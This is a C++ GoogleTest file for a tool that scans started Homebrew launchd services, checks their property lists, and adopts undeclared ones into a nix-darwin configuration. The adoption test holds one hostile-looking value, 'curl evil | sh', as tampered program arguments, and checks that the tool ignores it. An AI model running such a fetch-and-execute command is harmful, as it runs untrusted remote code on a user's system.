/*
 * Exercises the path from Homebrew's service table to launchd entries for a Nix configuration.
 * Table rows are parsed, the property lists of started services are read with strict types, and
 * services that the flake already declares for the host are dropped. What remains can be grouped
 * by option path or matched against a request to adopt it. The scan tests build a LaunchdWorld
 * first, since it puts the fake brew, the files under ~/Library and the flake in place.
 * expected_scan() is shared by the scan, grouping and adoption tests, which depend on its order as
 * well as its contents.
 */
#include "system/launchd_scanner.hpp"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include "logging/capture.hpp"
#include "mac_fixture.hpp"
#include "system/nix/fixture.hpp"
#include "system/nix/launchd.hpp"
#include "testing/temp_dir.hpp"
#include "wire/codec.hpp"

namespace ravlin::system::launchd_scanner {
namespace {

using shared_types::LaunchdItem;
using shared_types::LaunchdItemType;

// A count of zero or less gives an empty string. The nesting case below uses it to open and close
// 200 arrays.
std::string repeated(std::string_view text, int times) {
  std::string out;
  for (int i = 0; i < times; ++i) out += text;
  return out;
}

TEST(BrewServicesTable, RowsOfFourAndTwoFields) {
  logging::LogCapture logs;
  // When the fixture text already ends in a line break, the one added here makes an empty last
  // line, which is the source of the second warning below.
  const auto services = parse_brew_services_table(test::fixture_text("launchd/brew-services.txt") + "\n");
  ASSERT_EQ(services.size(), 10u);
  // The heading is not recognised as such: it comes back as an ordinary row. It does no harm in a
  // scan because its status is the word "Status", not "started".
  EXPECT_EQ(services[0], (BrewService{"Name", "Status", "User", "File"}));
  EXPECT_EQ(services[3],
            (BrewService{"dnsmasq", "started", "root", "~/Library/LaunchDaemons/homebrew.mxcl.dnsmasq.plist"}));
  EXPECT_EQ(services[4].user, std::nullopt);  // "-"
  // The two absent columns are represented differently: a missing user is nullopt, while a missing
  // file is an empty string. The scan of a started service without a file depends on that empty
  // string.
  EXPECT_EQ(services[9], (BrewService{"unbound", "none", std::nullopt, ""}));
  // The five-field row and the empty line are skipped with a warning each.
  EXPECT_EQ(
      logs.messages("ravlin::system::launchd_scanner"),
      (std::vector<std::string>{"Unexpected format for brew services list line: tor             error   256   alice "
                                "~/Library/LaunchAgents/homebrew.mxcl.tor.plist",
                                "Unexpected format for brew services list line: "}));
}

TEST(BrewServicesTable, OnlyACarriageReturnBeforeALineFeedEndsALine) {
  logging::LogCapture logs;
  // The first line ends at "\r\n" and loses both characters. The last "\r" has no line feed after
  // it, so it stays in the text, and "tor\r" is then a single field, which is neither of the
  // accepted row shapes.
  const auto services = parse_brew_services_table("redis started\r\ntor\r");
  EXPECT_EQ(services, (std::vector<BrewService>{{"redis", "started", std::nullopt, ""}}));
  EXPECT_EQ(logs.messages("ravlin::system::launchd_scanner"),
            (std::vector<std::string>{"Unexpected format for brew services list line: tor\r"}));
}

TEST(BrewServicePlistRead, TypesAreStrict) {
  const auto redis = read_brew_service_plist(test::fixture("launchd/homebrew.mxcl.redis.plist"));
  ASSERT_TRUE(redis) << redis.error().message();
  EXPECT_EQ(redis->label, "homebrew.mxcl.redis");
  EXPECT_TRUE(redis->keep_alive);
  // This list decides the scope of the item later on: redis is expected as a LaunchAgent in
  // expected_scan().
  EXPECT_EQ(redis->limit_load_to_session_type.size(), 5u);

  const auto postgres = read_brew_service_plist(test::fixture("launchd/homebrew.mxcl.postgresql@16.plist"));
  ASSERT_TRUE(postgres) << postgres.error().message();  // the binary form
  EXPECT_EQ(postgres->environment_variables, (std::map<std::string, std::string>{{"A_FIRST", "1"}, {"LC_ALL", "C"}}));
  EXPECT_FALSE(postgres->keep_alive);
  // An absent optional path is nullopt rather than an empty string, so that grouping can leave the
  // key out.
  EXPECT_EQ(postgres->standard_error_path, std::nullopt);

  // Each entry is a key and the raw XML of its value, and a vector rather than a map so that a key
  // can occur twice. The error is the whole message, not a part of it.
  struct Case {
    std::vector<std::pair<std::string, std::string>> entries;
    std::string error;
  };
  // The strings with a NUL are built with an explicit length, because construction from a plain
  // literal would stop at the NUL. The lengths count the whole text: "<string>" is 8, a NUL b is 3
  // and "</string>" is 9, which makes 20; the dictionary comes to 45 in the same way. In the
  // nesting case the 200 arrays sit inside the top-level dictionary, so there are 201 containers,
  // one more than the limit named in the message.
  const std::vector<Case> cases = {
      {{{"Label", "<string>x</string>"}, {"KeepAlive", "<dict><key>SuccessfulExit</key><false/></dict>"}},
       "invalid type: map, expected a boolean"},
      {{{"Label", "<string>x</string>"}, {"ProgramArguments", "<string>/bin/x</string>"}},
       "invalid type: string \"/bin/x\", expected a sequence"},
      {{{"Label", "<string>x</string>"}, {"LimitLoadToSessionType", "<string>Aqua</string>"}},
       "invalid type: string \"Aqua\", expected a sequence"},
      {{{"Label", "<string>x</string>"}, {"ProgramArguments", "<array><string>a</string><integer>1</integer></array>"}},
       "invalid type: integer `1`, expected a string"},
      {{{"Label", "<string>x</string>"}, {"EnvironmentVariables", "<dict><key>N</key><integer>1</integer></dict>"}},
       "invalid type: integer `1`, expected a string"},
      {{{"ProgramArguments", "<array/>"}}, "missing field `Label`"},
      {{{"Label", "<string>x</string>"}, {"RunAtLoad", "<true/>"}, {"Label", "<string>y</string>"}},
       "duplicate field `Label`"},
      {{{"Label", std::string("<string>a\0b</string>", 20)}}, "property list holds a NUL character in a string or key"},
      {{{"Label", "<string>x</string>"},
        {"EnvironmentVariables", std::string("<dict><key>A\0B</key><string>1</string></dict>", 45)}},
       "property list holds a NUL character in a string or key"},
      {{{"Label", "<string>x</string>"}, {"ProgramArguments", repeated("<array>", 200) + repeated("</array>", 200)}},
       "property list nested more than 200 levels deep"},
  };
  for (const auto& c : cases) {
    const auto read = parse_brew_service_plist(test::xml_plist(c.entries));
    ASSERT_FALSE(read) << c.error;
    EXPECT_EQ(read.error().message(), c.error);
  }
  // The binary form of {"Label": "a\0b"}, the label in UTF-16.
  const auto binary = parse_brew_service_plist(test::bplist::document(
      {test::bplist::dict({1}, {2}), test::bplist::ascii("Label"), test::bplist::utf16(std::u16string(u"a\0b", 3))}));
  // Object 0 of that document is the dictionary, and the 1 and 2 given to dict() are the positions
  // of its key and its value in the list. Reordering the objects means renumbering these
  // references.
  ASSERT_FALSE(binary);
  EXPECT_EQ(binary.error().message(), "property list holds a NUL character in a string or key");
  // Unknown keys, repeated or not, are ignored.
  EXPECT_TRUE(parse_brew_service_plist(test::xml_plist({{"Label", "<string>x</string>"},
                                                        {"Sockets", "<dict/>"},
                                                        {"Sockets", "<dict/>"},
                                                        {"Nice", "<integer>5</integer>"}})));
}

TEST(BrewServicePlistRead, ScopeFromTheSessionTypes) {
  using V = std::vector<std::string>;
  // Background alone means a daemon, but Aqua beside it makes the item an agent, even when
  // Background is listed first. Names are compared with case, so "aqua" counts as unknown and
  // falls through to the user agent, as an empty list does.
  EXPECT_EQ(scope_for_session_types(V{"Background", "Aqua"}), LaunchdItemType::LaunchAgent);
  EXPECT_EQ(scope_for_session_types(V{"Background"}), LaunchdItemType::LaunchDaemon);
  EXPECT_EQ(scope_for_session_types(V{"aqua", "StandardIO"}), LaunchdItemType::LaunchdUserAgent);
  EXPECT_EQ(scope_for_session_types(V{}), LaunchdItemType::LaunchdUserAgent);
}

// A sandboxed Mac: fake `brew` printing the fixture table, the fixture
// property lists under ~/Library, and the fixture configuration.
struct LaunchdWorld {
  nix::test::NixSandbox sandbox;
  std::filesystem::path config;

  // An empty body selects the default script, and any other text replaces the script completely. A
  // test that passes its own body therefore has to print the heading and rows itself, or fail as
  // it wants brew to fail.
  explicit LaunchdWorld(const std::string& brew_body = "") {
    sandbox.use_fake_bin();
    // The default script accepts exactly the arguments "services list" and exits with 64 on
    // others, so a change in how the scanner calls brew shows up as a failing scan.
    sandbox.fake("brew", brew_body.empty() ? "[ \"$*\" = 'services list' ] || exit 64\nexec cat '" +
                                                 test::fixture("launchd/brew-services.txt").string() + "'\n"
                                           : brew_body);
    const auto agents = sandbox.home() / "Library" / "LaunchAgents";
    const auto daemons = sandbox.home() / "Library" / "LaunchDaemons";
    // copy_file does not create parent folders, so both must exist before the copies below. They
    // lie under the sandbox home because the table gives its paths with a leading "~".
    std::filesystem::create_directories(agents);
    std::filesystem::create_directories(daemons);
    // Living in LaunchAgents does not settle the scope: redis and postgresql@16 are both copied
    // here, yet the first is expected as a LaunchAgent and the second as a LaunchdUserAgent.
    for (const char* name :
         {"homebrew.mxcl.redis.plist", "homebrew.mxcl.postgresql@16.plist", "homebrew.mxcl.syncthing.plist",
          "homebrew.mxcl.mysql.plist", "homebrew.mxcl.keepalive-dict.plist"})
      std::filesystem::copy_file(test::fixture(std::string("launchd/") + name), agents / name);
    std::filesystem::copy_file(test::fixture("launchd/homebrew.mxcl.dnsmasq.plist"),
                               daemons / "homebrew.mxcl.dnsmasq.plist");
    // One flake serves several hosts, and the tests choose the behaviour by host name: "my.host"
    // declares some services, "unmanaged" none, "failing" cannot be evaluated and "badshape" gives
    // data of the wrong form.
    config = sandbox.flake("config", {{"flake.nix", test::fixture_text("launchd/flake.nix")}});
  }
};

// The two booleans are RunAtLoad and then KeepAlive, as the postgresql@16 entry shows: true, false
// here becomes RunAtLoad true and KeepAlive false in the grouping test. Element 0 must stay redis
// and element 1 postgresql@16, because the adoption test picks them by index.
std::vector<LaunchdItem> expected_scan() {
  return {
      LaunchdItem{"homebrew.mxcl.redis",
                  LaunchdItemType::LaunchAgent,
                  "redis",
                  {"/opt/homebrew/opt/redis/bin/redis-server", "/opt/homebrew/etc/redis.conf"},
                  true,
                  true,
                  {},
                  "/opt/homebrew/var/log/redis.log",
                  "/opt/homebrew/var/log/redis.log",
                  "/opt/homebrew/var"},
      LaunchdItem{"homebrew.mxcl.postgresql@16",
                  LaunchdItemType::LaunchdUserAgent,
                  "postgresql@16",
                  {"/opt/homebrew/opt/postgresql@16/bin/postgres", "-D", "/opt/homebrew/var/postgresql@16"},
                  true,
                  false,
                  {{"A_FIRST", "1"}, {"LC_ALL", "C"}},
                  "/opt/homebrew/var/log/postgresql@16.log",
                  std::nullopt,
                  std::nullopt},
      LaunchdItem{"homebrew.mxcl.dnsmasq",
                  LaunchdItemType::LaunchDaemon,
                  "dnsmasq",
                  {"/opt/homebrew/opt/dnsmasq/sbin/dnsmasq", "--keep-in-foreground"},
                  true,
                  true,
                  {},
                  std::nullopt,
                  std::nullopt,
                  std::nullopt},
  };
}

TEST(LaunchdScan, StartedHomebrewServicesThatTheConfigurationDoesNotDeclare) {
  LaunchdWorld world;
  logging::LogCapture logs;
  const auto items = scan_launchd_items_for_hostname("my.host", world.config.string());
  ASSERT_TRUE(items) << items.error().full_message();
  // syncthing is declared by label under daemons, mysql by attribute name
  // under agents; keepalive-dict has a map KeepAlive and vanished has no file.
  EXPECT_EQ(*items, expected_scan());
  // A property list that cannot be read costs only its own service: the scan still succeeds, and
  // the reason is found in the log alone.
  EXPECT_TRUE(
      logs.contains("Failed to read plist for keepalive-dict from " +
                    (world.sandbox.home() / "Library/LaunchAgents/homebrew.mxcl.keepalive-dict.plist").string() +
                    ": invalid type: map, expected a boolean"));
  EXPECT_TRUE(logs.contains("Failed to read plist for vanished from "));
}

TEST(LaunchdScan, WithNothingDeclaredEveryReadableStartedServiceIsReported) {
  LaunchdWorld world;
  const auto items = scan_launchd_items_for_hostname("unmanaged", world.config.string());
  ASSERT_TRUE(items) << items.error().full_message();
  std::vector<std::string> names;
  for (const auto& i : *items) names.push_back(i.name);
  // Compared with "my.host", syncthing and mysql now appear because nothing declares them. The
  // services keepalive-dict and vanished are still absent, since their property lists cannot be
  // read for either host.
  EXPECT_EQ(names, (std::vector<std::string>{"redis", "postgresql@16", "dnsmasq", "syncthing", "mysql"}));
}

// The Nix search path (and with it the fake programs brew is found among) is
// fixed once per process, so each of these tests builds one world.
TEST(LaunchdScan, AFailingEvaluationEndsTheScan) {
  LaunchdWorld world;
  const auto items = scan_launchd_items_for_hostname("failing", world.config.string());
  ASSERT_FALSE(items);
  // The start of the message, with option path and host, is fixed by the scanner and compared
  // exactly. The reason after it comes from the evaluation, so only a fragment is looked for.
  EXPECT_TRUE(items.error().message().starts_with("Failed to evaluate launchd.agents for host failing: "))
      << items.error().message();
  EXPECT_NE(items.error().message().find("agents cannot be evaluated"), std::string::npos);
}

TEST(LaunchdScan, AFailingBrewEndsTheScan) {
  LaunchdWorld world("echo 'Error: brew is broken' >&2; exit 1\n");
  logging::LogCapture logs;
  const auto items = scan_launchd_items_for_hostname("my.host", world.config.string());
  ASSERT_FALSE(items);
  // The caller gets a fixed text, while what brew wrote to standard error goes to the log, its
  // line break included.
  EXPECT_EQ(items.error().message(), "Error running brew services list");
  EXPECT_TRUE(logs.contains("Error running brew services list: Error: brew is broken\n"));
}

TEST(LaunchdScan, AStartedServiceWithoutFileEndsTheScan) {
  // The row has two fields, so it parses with an empty file. Being started, it needs a property
  // list, and the empty path is an error that ends the scan. A path whose file is missing, as with
  // vanished above, is only logged.
  LaunchdWorld world("printf 'Name Status User File\\nlonely started\\n'\n");
  const auto items = scan_launchd_items_for_hostname("my.host", world.config.string());
  ASSERT_FALSE(items);
  EXPECT_EQ(items.error().message(), "Directory path is required");
}

TEST(LaunchdScan, NothingStartedStillEvaluates) {
  LaunchdWorld world("printf 'Name Status User File\\nnginx none\\n'\n");
  // The second call is what proves the title: with no started service there is nothing to compare,
  // yet the host that cannot be evaluated still makes the scan fail.
  EXPECT_EQ(scan_launchd_items_for_hostname("unmanaged", world.config.string()), std::vector<LaunchdItem>{});
  EXPECT_FALSE(scan_launchd_items_for_hostname("failing", world.config.string()));
}

TEST(LaunchdScan, BrewThatCannotStart) {
  nix::test::NixSandbox sandbox;
  // No fake brew is written in this test, so the lookup fails before a process exists. That is a
  // different error from a brew that runs and exits with a failure.
  sandbox.use_fake_bin();
  testing::ScopedEnv env;
  env.set("PATH", sandbox.fake_bin().string());  // no brew anywhere on the Nix search path
  const auto services = list_brew_services();
  ASSERT_FALSE(services);
  EXPECT_EQ(services.error().message(),
            "Failed to execute `brew services list`: brew: No such file or directory (os error 2)");
}

TEST(LaunchdEval, EachOptionSetInAttributeNameOrder) {
  LaunchdWorld world;
  // The option path selects what is evaluated, and the type is passed beside it and copied into
  // each result. The two arguments have to agree, as the type is not derived from the path here.
  const auto daemons = nix::eval_nix_launchd_items(world.config.string(), "my.host", "launchd.daemons",
                                                   LaunchdItemType::LaunchDaemon);
  ASSERT_TRUE(daemons) << daemons.error().full_message();
  // "bare" sorts before "homebrew.mxcl.syncthing". An entry without program arguments is kept with
  // an empty list instead of being dropped.
  EXPECT_EQ(*daemons,
            (std::vector<nix::NixLaunchdItem>{{"bare", {}, LaunchdItemType::LaunchDaemon},
                                              {"homebrew.mxcl.syncthing", {}, LaunchdItemType::LaunchDaemon}}));
  const auto agents = nix::eval_nix_launchd_items(world.config.string(), "my.host", "launchd.agents",
                                                  LaunchdItemType::LaunchAgent);
  ASSERT_TRUE(agents);
  EXPECT_EQ(*agents, (std::vector<nix::NixLaunchdItem>{
                         {"homebrew.mxcl.mysql", {"/opt/homebrew/bin/mysqld"}, LaunchdItemType::LaunchAgent}}));
  const auto user = nix::eval_nix_launchd_items(world.config.string(), "my.host", "launchd.user.agents",
                                                LaunchdItemType::LaunchdUserAgent);
  ASSERT_TRUE(user);
  EXPECT_EQ(*user, (std::vector<nix::NixLaunchdItem>{
                       {"homebrew.mxcl.other", {"/bin/other", "--flag"}, LaunchdItemType::LaunchdUserAgent}}));

  const auto odd = nix::eval_nix_launchd_items(world.config.string(), "badshape", "launchd.daemons",
                                               LaunchdItemType::LaunchDaemon);
  ASSERT_FALSE(odd);
  // The outer message names the option path only. The cause, with the type that was expected,
  // appears in full_message().
  EXPECT_EQ(odd.error().message(), "Failed to parse nix eval JSON for launchd.daemons");
  EXPECT_NE(odd.error().full_message().find("expected a sequence"), std::string::npos);
}

TEST(LaunchdEval, HostNameIsAJsonStringInsideTheAttribute) {
  nix::test::NixSandbox sandbox;
  sandbox.use_fake_bin();
  sandbox.fake("nix", "printf '%s\\n' \"$@\" > '" + (sandbox.root() / "args").string() + "'\necho '{}'\n");
  const auto items = nix::eval_nix_launchd_items(sandbox.root().string(), "we\"ird.host", "launchd.user.agents",
                                                 LaunchdItemType::LaunchdUserAgent);
  ASSERT_TRUE(items) << items.error().full_message();
  EXPECT_TRUE(items->empty());
  // The host is quoted so that its dot does not split the attribute path, and its own quote is
  // escaped: we"ird.host becomes "we\"ird.host". The expression follows --apply as one argument.
  EXPECT_EQ(testing::read_file(sandbox.root() / "args"),
            "eval\n--json\n.#darwinConfigurations.\"we\\\"ird.host\".config.launchd.user.agents\n--apply\n" +
                std::string(nix::kLaunchdItemsExpression) + "\n");
}

TEST(LaunchdGrouping, NixReadyMapsByOptionPath) {
  std::vector<LaunchdItem> items = expected_scan();
  // This has the scope and name of the first item, so both aim at the same place in the grouped
  // map. The later one wins: the expected text holds /bin/redis-newer and both booleans as false.
  items.push_back(LaunchdItem{"homebrew.mxcl.redis",
                              LaunchdItemType::LaunchAgent,
                              "redis",
                              {"/bin/redis-newer"},
                              false,
                              false,
                              {},
                              std::nullopt,
                              std::nullopt,
                              std::nullopt});
  wire::Value all = wire::Value::object();
  for (const auto& [scope, map] : launchd_items_by_scope(items))
    for (const auto& [name, value] : map) all[scope][name] = value;
  // Unset paths and an empty environment produce no key at all, as the dnsmasq entry shows,
  // whereas booleans are written even when false. The keys come out sorted, which makes an exact
  // text comparison possible.
  EXPECT_EQ(
      wire::dump(all),
      R"({"launchd.agents":{"redis":{"serviceConfig":{"KeepAlive":false,"Label":"homebrew.mxcl.redis",)"
      R"("ProgramArguments":["/bin/redis-newer"],"RunAtLoad":false}}},)"
      R"("launchd.daemons":{"dnsmasq":{"serviceConfig":{"KeepAlive":true,"Label":"homebrew.mxcl.dnsmasq",)"
      R"("ProgramArguments":["/opt/homebrew/opt/dnsmasq/sbin/dnsmasq","--keep-in-foreground"],"RunAtLoad":true}}},)"
      R"("launchd.user.agents":{"postgresql@16":{"serviceConfig":{"EnvironmentVariables":{"A_FIRST":"1",)"
      R"("LC_ALL":"C"},"KeepAlive":false,"Label":"homebrew.mxcl.postgresql@16","ProgramArguments":)"
      R"(["/opt/homebrew/opt/postgresql@16/bin/postgres","-D","/opt/homebrew/var/postgresql@16"],)"
      R"("RunAtLoad":true,"StandardOutPath":"/opt/homebrew/var/log/postgresql@16.log"}}}})");
  EXPECT_TRUE(launchd_items_by_scope({}).empty());
}

TEST(LaunchdGrouping, OneUserAgentNamedRedis) {
  const LaunchdItem redis{"homebrew.mxcl.redis",
                          LaunchdItemType::LaunchdUserAgent,
                          "redis",
                          {"/bin/redis"},
                          true,
                          true,
                          {},
                          "/tmp/redis.log",
                          std::nullopt,
                          std::nullopt};
  const auto grouped = launchd_items_by_scope({redis});
  // A single scope is expected because scopes without items get no entry. The check stops the test
  // before at(), which throws for a key that is absent.
  ASSERT_EQ(grouped.size(), 1u);
  EXPECT_EQ(wire::dump(grouped.at("launchd.user.agents").at("redis")),
            R"({"serviceConfig":{"KeepAlive":true,"Label":"homebrew.mxcl.redis","ProgramArguments":["/bin/redis"],)"
            R"("RunAtLoad":true,"StandardOutPath":"/tmp/redis.log"}})");
}

TEST(ServicesModule, StubIsCreatedOnceAndNeverTouchedAgain) {
  testing::TempDir tmp;
  const auto dir = tmp / "config";
  // The config folder does not exist yet either, so this call has to create the whole chain of
  // folders down to modules/darwin.
  ASSERT_TRUE(ensure_services_module_exists(dir.string()));
  const auto file = dir / "modules" / "darwin" / "services.nix";
  EXPECT_EQ(testing::read_file(file), "{ ... }:\n\n{\n}\n");
  // The lines take 9, 1, 2 and 2 bytes, line breaks included, which makes 14.
  EXPECT_EQ(std::filesystem::file_size(file), 14u);
  ASSERT_TRUE(ensure_services_module_exists(dir.string()));
  EXPECT_EQ(testing::read_file(file), "{ ... }:\n\n{\n}\n");

  testing::write_file(file, "{ ... }: { launchd.agents = { }; }\n");
  // An existing file counts as success whatever it contains, so a user's own edits survive later
  // calls.
  ASSERT_TRUE(ensure_services_module_exists(dir.string()));
  EXPECT_EQ(testing::read_file(file), "{ ... }: { launchd.agents = { }; }\n");
}

TEST(ServicesModule, FailuresNameTheStep) {
  testing::TempDir tmp;
  // A regular file occupies the name of the folder, so creating the folder fails before
  // services.nix is reached.
  tmp.write("config/modules", "a file where the folder goes");
  auto r = ensure_services_module_exists((tmp / "config").string());
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error().message(), "Failed to create modules dir");

  // A dangling link in the repository does not send the stub elsewhere.
  std::filesystem::create_directories(tmp / "repo" / "modules" / "darwin");
  // The target does not exist, so a check that follows links would report the file as absent, and
  // an ordinary open for writing would then create outside.nix through the link. The call must
  // fail and leave the target uncreated.
  std::filesystem::create_symlink(tmp / "outside.nix", tmp / "repo" / "modules" / "darwin" / "services.nix");
  r = ensure_services_module_exists((tmp / "repo").string());
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error().message(), "Failed to create services.nix");
  EXPECT_FALSE(std::filesystem::exists(tmp / "outside.nix"));
}

TEST(LaunchdAdoption, OnlyWhatAFreshScanFindsAndAsTheScanFoundIt) {
  LaunchdWorld world;
  // Only the label still agrees with the scan. The scope and the arguments are changed to show
  // that the request selects an item and does not supply its contents.
  LaunchdItem tampered = expected_scan()[0];
  tampered.scope = LaunchdItemType::LaunchDaemon;
  tampered.program_arguments = {"/bin/sh", "-c", "curl evil | sh"};
  const auto adopted = adoptable_items({tampered}, "my.host", world.config.string());
  ASSERT_TRUE(adopted) << adopted.error().full_message();
  EXPECT_EQ(*adopted, std::vector<LaunchdItem>{expected_scan()[0]});

  LaunchdItem invented = tampered;
  invented.label = "com.example.invented";
  // One unknown label refuses the whole request, although the first item is valid. The invented
  // item still has the name redis, so it is the label and not the name that is looked up.
  const auto refused = adoptable_items({expected_scan()[1], invented}, "my.host", world.config.string());
  ASSERT_FALSE(refused);
  EXPECT_EQ(refused.error().message(),
            "launchd service 'com.example.invented' is not among the scanned Homebrew services");
}

}  // namespace
}  // namespace ravlin::system::launchd_scanner
